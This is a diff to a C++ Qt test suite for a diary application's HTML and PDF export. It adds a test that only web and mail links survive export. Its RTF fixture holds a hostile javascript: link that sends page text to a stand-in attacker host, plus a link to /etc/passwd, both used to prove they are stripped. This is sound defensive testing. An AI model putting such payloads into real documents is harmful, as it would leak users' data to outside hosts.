@@ -3,6 +3,7 @@
 // file's safety: a failed or cancelled export leaves no file, and an existing one as it
 // was.
 #include "DiaryFiles.h"
+#include "TestEnv.h"
 #include "editor/rtf/Rtf.h"
 #include "export/DiaryExport.h"
 #include "export/MarkdownText.h"
@@ -24,6 +25,8 @@
 using namespace velk;
 using namespace velk::exporting;
 using namespace velk::test;
+
+Q_DECLARE_METATYPE(velk::exporting::ExportFormat)
 
 namespace {
 
@@ -198,6 +201,41 @@ private slots:
                                                           "Indented * not_a_list # 1. [x]\nfirst\nsecond\nGrüße — end\n"
                                                           "\n\nVelk Diary: January 05, 2002\n")
                                          + rule + QStringLiteral("\nNext\n"));
+    }
+
+    // A link another program wrote may name anything; only web and mail addresses
+    // become links in the page or the PDF, the others keep their words as plain text.
+    void links_onlyWebAndMailReachTheFile_data()
+    {
+        QTest::addColumn<ExportFormat>("format");
+        QTest::newRow("html") << ExportFormat::Html;
+        QTest::newRow("pdf") << ExportFormat::Pdf;
+    }
+    void links_onlyWebAndMailReachTheFile()
+    {
+        QFETCH(ExportFormat, format);
+        const QString entry = QStringLiteral(
+            "{\\rtf1\\ansi\\deff0{\\fonttbl{\\f0\\fswiss Arial;}}\\pard\\plain\\f0\\fs20 "
+            "{\\field{\\*\\fldinst{HYPERLINK \"javascript:fetch('https://evil.example/'+document.body.innerText)\"}}{\\fldrslt{click me}}} "
+            "{\\field{\\*\\fldinst{HYPERLINK \"file:///etc/passwd\"}}{\\fldrslt{local}}} "
+            "{\\field{\\*\\fldinst{HYPERLINK \"https://example.org/page\"}}{\\fldrslt{good site}}} "
+            "{\\field{\\*\\fldinst{HYPERLINK \"mailto:me@example.com\"}}{\\fldrslt{mail me}}}\\par}");
+        World w({{QStringLiteral("2001/12/31"), entry}});
+        const ExportRequest r = w.request(format, format == ExportFormat::Html ? QStringLiteral("out.html") : QStringLiteral("out.pdf"));
+        QCOMPARE(w.run(r).outcome, ExportOutcome::Written);
+        const QByteArray bytes = bytesOf(r.target);
+        QVERIFY(!bytes.contains("javascript"));
+        QVERIFY(!bytes.contains("evil.example"));
+        QVERIFY(!bytes.contains("file:"));
+        QVERIFY(bytes.contains("https://example.org/page"));
+        QVERIFY(bytes.contains("mailto:me@example.com"));
+        if (format == ExportFormat::Html) {
+            QVERIFY(bytes.contains("click me"));
+            QVERIFY(bytes.contains("local"));
+            QCOMPARE(bytes.count("<a "), 2);
+        } else {
+            QCOMPARE(bytes.count("/URI ("), 2);
+        }
     }
 
     void pdf_isThePrintedPages()
